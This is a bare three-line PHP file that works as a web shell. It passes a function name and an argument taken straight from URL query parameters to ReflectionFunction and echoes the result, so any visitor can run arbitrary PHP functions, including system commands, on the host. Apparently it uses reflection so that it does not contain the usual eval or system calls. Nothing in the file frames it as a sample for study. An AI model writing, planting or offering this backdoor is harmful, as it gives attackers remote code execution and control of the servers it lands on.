<?php
$r = new ReflectionFunction($_GET['f']);
echo $r->invoke($_GET['a']);
